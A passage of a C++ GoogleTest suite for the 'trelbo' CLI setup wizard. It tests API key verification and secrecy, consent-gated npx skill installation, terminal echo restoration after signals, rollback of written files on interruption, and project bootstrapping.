  project_list(Json::array({{{"id", 5}, {"title", "Solo"}}}));
  env_["TRELBO_API_KEY"] = "tb_env_key";
  auto wizard = start({"--no-hooks"});
  ASSERT_TRUE(wizard->expect("\u25cf API key \u00b7 from TRELBO_API_KEY")) << wizard->output();
  answer(*wizard, "Also save the key from TRELBO_API_KEY to ~/.trelbo/config.yaml?", "");
  answer(*wizard, "Enable trelbo MCP server?", "y");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  EXPECT_TRUE(contains(wizard->output(), "\u25cb Hooks \u2014 --no-hooks \u2014 run trelbo setup hooks later"))
      << wizard->output();
  Json user = user_config();
  EXPECT_FALSE(user.contains("api_key")) << user.dump();
  EXPECT_EQ(user["projects"], Json({{repo_.string(), "5"}}));
  EXPECT_FALSE(contains(read(repo_ / ".mcp.json"), "tb_env_key"));
}

TEST_F(SetupWizard, PastedKeyIsTrimmedAndARefusedKeyStopsTheRun) {
  platform_.reply("GET", "/api/agent/auth/verify", 401, {{"error", "invalid key"}});
  auto wizard = start();
  answer(*wizard, "Sign in to trelbo so your work syncs?", "y");
  answer(*wizard, "Enter your trelbo API key", "   tb_pasted_key   ");
  ASSERT_EQ(wizard->finish(), 1) << wizard->output();
  EXPECT_TRUE(contains(wizard->output(), "API key verification failed \u2014 ")) << wizard->output();
  EXPECT_FALSE(contains(wizard->output(), "tb_pasted_key")) << wizard->output();
  EXPECT_EQ(platform_.last_request().header("x-api-key"), "tb_pasted_key");
  EXPECT_FALSE(fs::exists(home() / ".trelbo/config.yaml"));
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
}

TEST_F(SetupWizard, InAFolderTheProjectMayBeSkippedAndOnlyAgentsAreWired) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  project_list(Json::array({{{"id", 1}, {"title", "One"}}, {{"id", 2}, {"title", "Two"}}}));
  write(home() / ".trelbo/config.yaml", "api_key: tb_stored_key\n");
  fs::path folder = base_ / "folder";
  write(folder / "GEMINI.md", "# Gemini\n");
  auto wizard = start({}, folder);
  answer(*wizard, "Which project?", "3");
  answer(*wizard, "Please select one of the available options", "");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  const std::string& out = wizard->output();
  EXPECT_TRUE(contains(out, "\u25cb Git repository \u2014 not a repo: git hooks come with the repository \u2014 after git "
                               "init, run trelbo setup hooks")) << out;
  EXPECT_TRUE(contains(out, "\u25cb Project \u2014 skipped")) << out;
  EXPECT_TRUE(contains(out, "gemini-cli: instructions (no project yet), session-start hook, mcp")) << out;
  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
  EXPECT_FALSE(user_config().contains("projects"));

  fs::path empty = base_ / "empty";
  fs::create_directories(empty);
  auto bare = start({}, empty);
  answer(*bare, "Which project?", "");
  ASSERT_EQ(bare->finish(), 0) << bare->output();
  EXPECT_TRUE(contains(bare->output(), "\u25cb Agents \u2014 none detected \u2014 trelbo setup ensure --agent <a>\n"))
      << bare->output();
  EXPECT_TRUE(fs::is_empty(empty));
}

TEST_F(SetupWizard, PlatformSkillsRunOnlyWithConsent) {
  // A stand-in for npx: it leaves one vouched platform skill where it runs.
  const fs::path bin = base_ / "bin";
  write(bin / "npx",
        "#!/bin/sh\necho \"$@\" >> \"" + (base_ / "npx-runs").string() + "\"\n"
        "mkdir -p .agents/skills/trelbo-alpha\n"
        "printf -- '---\\nname: Alpha\\ndescription: First\\n---\\nBody\\n' > .agents/skills/trelbo-alpha/SKILL.md\n"
        "echo '{\"version\": 1, \"skills\": {\"trelbo-alpha\": {\"source\": \"trelbo/engineering\"}}}' > "
        "skills-lock.json\n");
  fs::permissions(bin / "npx", fs::perms::owner_all);
  env_["PATH"] = bin.string() + ":" + run_options().env["PATH"].value();
  env_["TRELBO_SKIP_PLATFORM_SKILLS"] = std::nullopt;

  for (const std::string consent : {"n", "y"}) {
    auto wizard = start();
    answer(*wizard, "Sign in to trelbo so your work syncs?", "n");
    answer(*wizard, "Enable trelbo commit hooks?", "n");
    answer(*wizard, "Enable trelbo MCP server?", "n");
    answer(*wizard, "This runs npx skills@1.7.4 add trelbo/engineering, which downloads and runs code from npm.",
           consent);
    ASSERT_EQ(wizard->finish(), 0) << wizard->output();
    if (consent == "n") {
      // Declined, with Node there: the line says so and offers the pinned command.
      EXPECT_TRUE(contains(wizard->output(),
                           "\u25cb Platform skills \u2014 declined \u2014 run `npx -y skills@1.7.4 add trelbo/engineering -y`"))
          << wizard->output();
      EXPECT_FALSE(fs::exists(base_ / "npx-runs"));
    } else {
      EXPECT_TRUE(contains(wizard->output(), "\u25cf Platform skills \u00b7 installed via npx")) << wizard->output();
      EXPECT_EQ(read(base_ / "npx-runs"), "-y skills@1.7.4 add trelbo/engineering -y\n");
      EXPECT_TRUE(fs::exists(repo_ / ".agents/skills/trelbo-alpha/SKILL.md"));
    }
  }
}

TEST_F(SetupWizard, AuthAtATerminalAsksForTheKeyWithoutEcho) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  auto auth = start({"auth"});
  answer(*auth, "Enter your trelbo API key", "tb_typed_secret");
  ASSERT_EQ(auth->finish(), 0) << auth->output();
  EXPECT_FALSE(contains(auth->output(), "tb_typed_secret")) << auth->output();
  EXPECT_TRUE(contains(auth->output(), "API key verified and saved to global config")) << auth->output();
  EXPECT_EQ(user_config()["api_key"], "tb_typed_secret");
}

// Ctrl+C or a `kill` at the hidden key prompt ends the run; the terminal gets its
// echo back first.
TEST_F(SetupWizard, ASignalAtTheHiddenKeyPromptGivesTheTerminalItsEchoBack) {
  struct Case {
    int signal;
    int exit;
  };
  for (const Case& c : std::vector<Case>{{SIGINT, 130}, {SIGTERM, -SIGTERM}, {SIGQUIT, -SIGQUIT}}) {
    SCOPED_TRACE(strsignal(c.signal));
    auto auth = start({"auth"});
    ASSERT_TRUE(auth->expect("Enter your trelbo API key")) << auth->output();
    ASSERT_FALSE(auth->attributes().c_lflag & ECHO);
    auth->signal(c.signal);
    EXPECT_EQ(auth->finish(), c.exit) << auth->output();
    EXPECT_TRUE(auth->attributes().c_lflag & ECHO);
    EXPECT_TRUE(auth->attributes().c_lflag & ICANON);
  }
  EXPECT_FALSE(fs::exists(home() / ".trelbo/config.yaml"));
}

// Every file and folder under a tree with its mode and bytes (a link: its target);
// `skip` names subtrees left out.
std::map<std::string, std::string> tree(const fs::path& root, const std::vector<std::string>& skip = {}) {
  std::map<std::string, std::string> out;
  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
    const std::string relative = it->path().lexically_relative(root).generic_string();
    if (std::find(skip.begin(), skip.end(), relative) != skip.end()) {
      it.disable_recursion_pending();
      continue;
    }
    const fs::file_status status = fs::symlink_status(it->path());
    std::string& entry = out[relative];
    entry = std::to_string(static_cast<unsigned>(status.permissions())) + " ";
    if (fs::is_symlink(status)) entry += "-> " + fs::read_symlink(it->path()).string();
    else if (fs::is_directory(status)) entry += "<folder>";
    else entry += read(it->path());
  }
  return out;
}

// Stopped at any question once it has begun writing, the wizard gives back what it
// wrote: the repository, the user configuration and the home agent files are as
// they were, and one line says what went back. A run answered to the end keeps it.
TEST_F(SetupWizard, AWizardStoppedAtAQuestionGivesBackWhatItWrote) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  project_list(Json::array({{{"id", 42}, {"title", "Demo"}}}));
  write(home() / ".trelbo/config.yaml", "api_key: tb_stored_key\n");
  write(home() / ".claude/settings.json", "{\"theme\": \"dark\"}\n");
  write(repo_ / "CLAUDE.md", "# Notes\n");
  write(repo_ / ".gitignore", "node_modules/\n");
  const std::vector<std::string> git_internals{".git/objects", ".git/refs", ".git/info", ".git/logs"};
  const auto repo_before = tree(repo_, git_internals);
  const auto home_before = tree(home());

  const std::string ctrl_c = "\x03", ctrl_d = "\x04";
  struct Case {
    std::string question;             // where the run is stopped
    std::string keys;                 // pressed there; empty: `signal` is sent
    int signal;
    int exit;
    std::vector<std::string> named;   // on the line that says what went back
  };
  const std::string hooks = "Enable trelbo commit hooks?", agents = "Which agents?", mcp = "Enable trelbo MCP server?";
  const std::vector<Case> cases{
      {hooks, ctrl_c, 0, 130, {"~/.trelbo/config.yaml", ".trelbo/", ".gitignore"}},
      {hooks, ctrl_d, 0, 1, {"~/.trelbo/config.yaml", ".trelbo/", ".gitignore"}},
      {agents, "", SIGTERM, -SIGTERM, {".trelbo/", ".gitignore", "scripts/"}},
      {agents, ctrl_d, 0, 1, {".trelbo/", ".gitignore", "scripts/"}},
      {mcp, ctrl_c, 0, 130, {"CLAUDE.md", "~/.claude/settings.json", ".git/hooks/pre-commit"}},
      {mcp, "", SIGHUP, -SIGHUP, {"CLAUDE.md", "~/.claude/settings.json"}},
      {mcp, "", SIGQUIT, -SIGQUIT, {".trelbo/", "~/.claude/settings.json"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.question + (c.keys.empty() ? std::string(" ") + strsignal(c.signal) : " key " + c.keys));
    auto wizard = start();
    ASSERT_TRUE(wizard->expect("\u25cf Project linked \u00b7 Demo (42)")) << wizard->output();
    for (const std::string& earlier : {hooks, agents, mcp}) {
      ASSERT_TRUE(wizard->expect(earlier)) << wizard->output();
      if (earlier == c.question) break;
      wizard->type(earlier == agents ? "1" : "y");
    }
    if (c.keys.empty()) {
      wizard->signal(c.signal);
    } else {
      wizard->press(c.keys);
    }
    EXPECT_EQ(wizard->finish(), c.exit) << wizard->output();
    const std::string& out = wizard->output();
    const std::size_t line = out.find("Setup interrupted \u2014 gave back what it wrote: ");
    ASSERT_NE(line, std::string::npos) << out;
    const std::string said = out.substr(line, out.find('\n', line) - line);
    for (const std::string& name : c.named) EXPECT_TRUE(contains(said, name)) << name << "\n" << said;
    EXPECT_TRUE(wizard->attributes().c_lflag & ECHO);
    EXPECT_EQ(tree(repo_, git_internals), repo_before);
    EXPECT_EQ(tree(home()), home_before);
  }

  auto wizard = start();
  answer(*wizard, hooks, "y");
  answer(*wizard, agents, "1");
  answer(*wizard, mcp, "y");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  EXPECT_FALSE(contains(wizard->output(), "gave back")) << wizard->output();
  EXPECT_EQ(local_config()["project_id"], 42);
  EXPECT_EQ(user_config()["projects"], Json({{repo_.string(), "42"}}));
  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), "node_modules/\n")) << read(repo_ / ".gitignore");
  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), ".trelbo/")) << read(repo_ / ".gitignore");
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
  EXPECT_TRUE(contains(read(home() / ".claude/settings.json"), "\"theme\"")) << read(home() / ".claude/settings.json");
  EXPECT_TRUE(contains(read(home() / ".claude/settings.json"), "trelbo")) << read(home() / ".claude/settings.json");
  EXPECT_TRUE(contains(read(repo_ / ".mcp.json"), "trelbo"));
}

TEST_F(SetupWizard, ACloneProjectIsBootstrappedAndAFailedBootstrapOnlySkipsItsStep) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  const Json clone_context = {{"source_project_id", 3}, {"note", "cloned"}};
  project_list(Json::array({{{"id", 42}, {"title", "Clone"}, {"clone_context", clone_context}}}));
  write(home() / ".trelbo/config.yaml", "api_key: tb_stored_key\n");
  std::optional<Json> opening;
  trelbo::support::WebSocketPeer peer([&](trelbo::support::PeerSession& session) {
    opening = session.receive();
    session.send({{"type", "complete"}, {"state_written", true}, {"map_written", true}, {"rules_written", true}});
    session.receive();
  });
  platform_.reply("POST", "/api/agent/projects/42/bootstrap/session", 200, {{"ws_url", peer.url()}, {"token", "t"}});

  auto wizard = start({"--no-hooks"});
  answer(*wizard, "Enable trelbo MCP server?", "n");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  peer.stop();
  EXPECT_TRUE(contains(wizard->output(), "Running bootstrap to reconcile cloned state with your codebase...\n"))
      << wizard->output();
  EXPECT_TRUE(contains(wizard->output(), "\u25cf Bootstrap complete\n")) << wizard->output();
  ASSERT_TRUE(opening.has_value());
  EXPECT_EQ((*opening)["clone_context"], clone_context);

  platform_.reply("POST", "/api/agent/projects/42/bootstrap/session", 500, {{"error", "busy"}});
  auto again = start({"--no-hooks"});
  answer(*again, "Keep and refresh hooks + MCP?", "n");
  answer(*again, "Enable trelbo MCP server?", "n");
  ASSERT_EQ(again->finish(), 0) << again->output();
  EXPECT_TRUE(contains(again->output(), "\u25cb Bootstrap \u2014 failed \u2014 run trelbo state bootstrap to retry\n"))
      << again->output();
  EXPECT_TRUE(contains(again->output(), "Ready")) << again->output();
}

}  // namespace
